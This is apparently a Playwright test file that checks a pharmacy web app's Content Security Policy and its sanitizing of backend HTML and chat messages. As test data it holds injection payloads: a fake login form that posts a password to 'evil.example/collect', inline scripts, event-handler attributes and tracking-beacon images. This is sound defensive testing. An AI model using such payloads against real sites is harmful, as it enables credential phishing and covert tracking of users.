import { CONVERSATION, STAFF_UUID, openConversation, rows, signIn } from './conversation-session';
import { CSP_REFUSAL_EXPECTED, expect, test } from './fixtures';

test.describe('content security policy', () => {
  test('the build carries a policy that refuses an injected inline script', async ({ page }) => {
    test.info().annotations.push({ type: CSP_REFUSAL_EXPECTED });
    await page.goto('/');
    await expect(page.locator('app-home .store-card').first()).toBeVisible();
    const policy = await page
      .locator('meta[http-equiv="Content-Security-Policy"]')
      .getAttribute('content');
    expect(policy).toContain("script-src 'self'");
    expect(policy).toContain("form-action 'none'");

    const outcome = await page.evaluate(
      () =>
        new Promise<{ ran: boolean; refused: string }>((resolve) => {
          document.addEventListener(
            'securitypolicyviolation',
            (event) =>
              resolve({
                ran: !!(window as { __injected?: boolean }).__injected,
                refused: event.violatedDirective,
              }),
            { once: true },
          );
          const script = document.createElement('script');
          script.textContent = 'window.__injected = true;';
          document.head.append(script);
        }),
    );
    expect(outcome).toEqual({ ran: false, refused: expect.stringMatching(/^script-src/) });
  });

  test('backend HTML cannot put a form on the home page', async ({ page, backend }) => {
    const about = (await (await page.request.get('/api/about/demo-pharmacy-key')).json()) as {
      about: Record<string, unknown>;
    };
    await backend.script({
      path: '/about/',
      body: {
        about: {
          ...about.about,
          info:
            '<p>Welcome</p><form action="https://evil.example/collect">' +
            '<input type="password" name="pw"><button>Confirm</button></form>',
        },
      },
    });
    await page.goto('/');
    const card = page.locator('app-home .about-card');
    await expect(card).toContainText('Welcome');
    await expect(
      card.locator('.card-markup form, .card-markup input, .card-markup button'),
    ).toHaveCount(0);
  });
});

test.describe('content from elsewhere', () => {
  test('backend HTML keeps no picture from another host in its styles, and its handlers make no noise', async ({
    page,
    backend,
  }) => {
    const noise: string[] = [];
    page.on('console', (message) => {
      if (message.text().includes('inline event handler')) noise.push(message.text());
    });
    const about = (await (await page.request.get('/api/about/demo-pharmacy-key')).json()) as {
      about: Record<string, unknown>;
    };
    await backend.script({
      path: '/about/',
      body: {
        about: {
          ...about.about,
          info:
            '<p class="shown" style="color: rgb(200, 0, 0); background: url(https://beacon.example/p.png)">' +
            'Welcome</p><div onclick="window.__ran=1" onmouseover="window.__ran=2">Hours</div>',
        },
      },
    });
    await page.goto('/');
    const markup = page.locator('app-home .about-card .card-markup');
    await expect(markup.locator('p.shown')).toHaveText('Welcome');
    await expect(markup.locator('p.shown')).toHaveCSS('color', 'rgb(200, 0, 0)');
    expect(await markup.innerHTML()).not.toMatch(/url\(|beacon|onclick|onmouseover/);
    expect(noise).toEqual([]);
  });

  test("another user's message shows its text and link, and no picture from elsewhere", async ({
    page,
    backend,
  }) => {
    const noise: string[] = [];
    page.on('console', (message) => {
      if (message.text().includes('inline event handler')) noise.push(message.text());
    });
    await signIn(page, 'patient');
    await backend.realtime('publish', {
      as: STAFF_UUID,
      channel: CONVERSATION,
      text:
        'Ready <b onclick="window.__ran=1">now</b> for ' +
        '<a href="https://pharmacy.example/pickup">pick-up</a>' +
        '<img src="https://beacon.example/read.png">',
    });
    await openConversation(page, 'patient');
    const bubble = rows(page).locator('.text-bubble', { hasText: 'Ready now for' });
    await expect(bubble.locator('a')).toHaveAttribute('href', 'https://pharmacy.example/pickup');
    await expect(bubble.locator('img')).toHaveCount(0);
    expect(noise).toEqual([]);
  });
});
